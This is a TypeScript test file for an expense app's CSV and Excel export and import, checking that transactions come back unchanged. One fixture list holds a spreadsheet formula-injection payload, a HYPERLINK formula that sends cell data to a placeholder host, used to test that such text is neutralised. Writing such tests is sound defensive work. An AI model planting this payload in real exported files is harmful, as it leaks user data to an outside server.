import { firstValueFrom } from 'rxjs';
import { afterEach, beforeEach, expect, it } from 'vitest';
import { Currencies } from '../../core/config/currencies';
import { limitDescription } from '../../core/utils/limit_description';
import { localDate } from '../../core/utils/local_date';
import { maxDescriptionLength } from '../../core/utils/max_description_length';
import type { AppDatabase } from '../../data/local/database/app_database';
import { CategoriesDao } from '../../data/local/database/daos/categories_dao';
import { TransactionsDao } from '../../data/local/database/daos/transactions_dao';
import { openAppDatabaseInNode } from '../../data/local/database/open_app_database_node';
import { CategoriesCompanion } from '../../data/local/database/records/categories_companion';
import { ColumnValue } from '../../data/local/database/records/column_value';
import { TransactionsCompanion } from '../../data/local/database/records/transactions_companion';
import { MemoryAppDirectories } from '../../platform/app_directories/memory_app_directories';
import { NodeAssetLoader } from '../../platform/assets/node_asset_loader';
import { ExportFormat } from './export_format';
import { ImportFormat } from './import_format';
import { TransactionExportService } from './transaction_export_service';
import { InThreadExportEncoder } from './in_thread_export_encoder';
import { TransactionImportService } from './transaction_import_service';

/**
 * Assigned in `beforeEach`, so they may be read only inside test bodies: while the cases are being
 * collected they are still undefined.
 */
let source: AppDatabase;
let target: AppDatabase;
beforeEach(() => {
  source = openAppDatabaseInNode();
  target = openAppDatabaseInNode();
});
afterEach(async () => {
  await source.close();
  await target.close();
});

const exporter = new TransactionExportService({
  directories: new MemoryAppDirectories(),
  assets: new NodeAssetLoader(),
  encoder: new InThreadExportEncoder(),
});
const importer = new TransactionImportService();

/** The stored transactions written to a file and read back; the file must read without errors. */
async function exportedRows(
  transactions: TransactionsDao,
  exportFormat: ExportFormat,
  importFormat: ImportFormat,
) {
  const file = await exporter.export(
    await firstValueFrom(transactions.watchAll()),
    exportFormat,
    Currencies.inr,
  );
  const { rows, errors } = await importer.parse(file, importFormat);
  expect(errors).toEqual([]);
  return rows;
}

/**
 * Commas, double quotes and a line break would split or end a CSV cell unless quoted, and the
 * empty text must stay an empty text. The first test pairs each text with the amount at the same
 * index, so a text added here needs an amount there.
 */
const descriptions = [
  'किराना, "दूध" और सब्ज़ी',
  'Lunch, office',
  'two\nlines',
  'He said "hi"',
  '',
  'श्री कृष्ण — प्रसाद',
];

/** Every stored transaction as the file carries it: the calendar day, not the time. */
async function rowsOf(app: AppDatabase) {
  // `watchAll` is a stream; its first value is the present content, and `firstValueFrom` then
  // unsubscribes.
  const list = await firstValueFrom(new TransactionsDao(app.typed).watchAll());
  // The category stands here by name and type, not by id, since the two databases may number the
  // same category differently. The lists are later compared in order, so a changed order fails
  // too.
  return list.map(({ transaction: t, category }) => [
    t.date.getFullYear(),
    t.date.getMonth(),
    t.date.getDate(),
    category.name,
    category.type,
    t.description,
    t.amount,
    t.paymentMethod,
  ]);
}

it.each([
  { exportFormat: ExportFormat.csv, importFormat: ImportFormat.csv },
  { exportFormat: ExportFormat.excel, importFormat: ImportFormat.excel },
])(
  '$importFormat.label: export then import gives the same transactions',
  async ({ exportFormat, importFormat }) => {
    const categories = new CategoriesDao(source.typed);
    const sweets = await categories.insertCategory(
      CategoriesCompanion.insert({ name: 'मिठाई', iconKey: 'food', type: 'expense' }),
    );
    // The test inserts no `Salary` itself, so a newly opened database has to bring it; without it,
    // reading `id` throws here.
    const all = await categories.getAll();
    const salary = all.find((category) => category.name === 'Salary')!.id;
    const transactions = new TransactionsDao(source.typed);
    // With `i` from 0 to 5 the days are 29 to 34, the last three past the end of March. At 23:30 a
    // result one hour late falls on the next day, which `rowsOf` shows. Amounts are compared
    // exactly: 0.1 + 0.2 must return as 0.30000000000000004, and 1e-7 is a number that JavaScript
    // prints with an exponent.
    await transactions.insertAll(
      descriptions.map((description, i) =>
        TransactionsCompanion.insert({
          amount: [250, 0.1 + 0.2, 1e-7, 12345678.9, 99.5, 1][i]!,
          description,
          categoryId: i === 3 ? salary : sweets,
          // Around the spring-forward night in Berlin, late in the evening.
          date: localDate(2025, 3, 29 + i, 23, 30),
          paymentMethod: ColumnValue.present(i === 4 ? 'नकद' : 'UPI'),
        }),
      ),
    );

    const list = await firstValueFrom(transactions.watchAll());
    const file = await exporter.export(list, exportFormat, Currencies.inr);
    const { rows, errors } = await importer.parse(file, importFormat);
    // Checked before the insert, so a row the parser rejects is reported with its error and not as
    // a missing transaction.
    expect(errors).toEqual([]);

    // The category the file names is made on the other phone first.
    await new CategoriesDao(target.typed).insertCategory(
      CategoriesCompanion.insert({ name: 'मिठाई', iconKey: 'food', type: 'expense' }),
    );
    // The list is read after the insert above, so it holds the new category under the target's own
    // id.
    await importer.insertRows(rows, await new CategoriesDao(target.typed).getAll(), target.typed);
    expect(await rowsOf(target)).toEqual(await rowsOf(source));
  },
);

/**
 * The first four begin with characters that a spreadsheet may take as the start of a formula. The
 * two that begin with an apostrophe would come back changed if an apostrophe of their own were
 * dropped, and `Tom's` has one that is not at the start.
 */
const formulaTexts = [
  '=HYPERLINK("http://x.example/?leak="&A1,"click me")',
  '+91 98765 43210',
  '-minus',
  '@SUM(A1:A9)',
  "'=already guarded",
  "''+twice",
  "Tom's",
];

it.each([
  { exportFormat: ExportFormat.csv, importFormat: ImportFormat.csv },
  { exportFormat: ExportFormat.excel, importFormat: ImportFormat.excel },
])(
  '$importFormat.label: texts that look like formulas come back as they were',
  async ({ exportFormat, importFormat }) => {
    for (const app of [source, target]) {
      await new CategoriesDao(app.typed).insertCategory(
        CategoriesCompanion.insert({ name: '=Formula', iconKey: 'food', type: 'expense' }),
      );
    }
    const formula = (await new CategoriesDao(source.typed).getAll()).find(
      (category) => category.name === '=Formula',
    )!;
    const transactions = new TransactionsDao(source.typed);
    await transactions.insertAll(
      formulaTexts.map((text, i) =>
        TransactionsCompanion.insert({
          amount: 10 + i,
          description: text,
          categoryId: formula.id,
          date: localDate(2025, 3, 29 + i, 23, 30),
          paymentMethod: ColumnValue.present(formulaTexts[formulaTexts.length - 1 - i]!),
        }),
      ),
    );

    const rows = await exportedRows(transactions, exportFormat, importFormat);
    await importer.insertRows(rows, await new CategoriesDao(target.typed).getAll(), target.typed);
    expect(await rowsOf(target)).toEqual(await rowsOf(source));
  },
);

it.each([
  { exportFormat: ExportFormat.csv, importFormat: ImportFormat.csv },
  { exportFormat: ExportFormat.excel, importFormat: ImportFormat.excel },
])(
  '$importFormat.label: the longest description the app stores comes back whole',
  async ({ exportFormat, importFormat }) => {
    // Cut as the chat and the forms cut them; the second gets the CSV's formula apostrophe.
    const longest = [
      limitDescription('x'.repeat(12_000)),
      limitDescription('=' + 'y'.repeat(12_000)),
    ];
    expect(longest.map((text) => text.length)).toEqual([
      maxDescriptionLength,
      maxDescriptionLength,
    ]);
    const food = (await new CategoriesDao(source.typed).getAll()).find((c) => c.name === 'Food')!;
    const transactions = new TransactionsDao(source.typed);
    await transactions.insertAll(
      longest.map((description, i) =>
        TransactionsCompanion.insert({
          amount: 20,
          description,
          categoryId: food.id,
          date: localDate(2025, 3, 1 + i),
        }),
      ),
    );

    const rows = await exportedRows(transactions, exportFormat, importFormat);
    expect(rows.map((row) => row.description).sort()).toEqual([...longest].sort());
  },
);
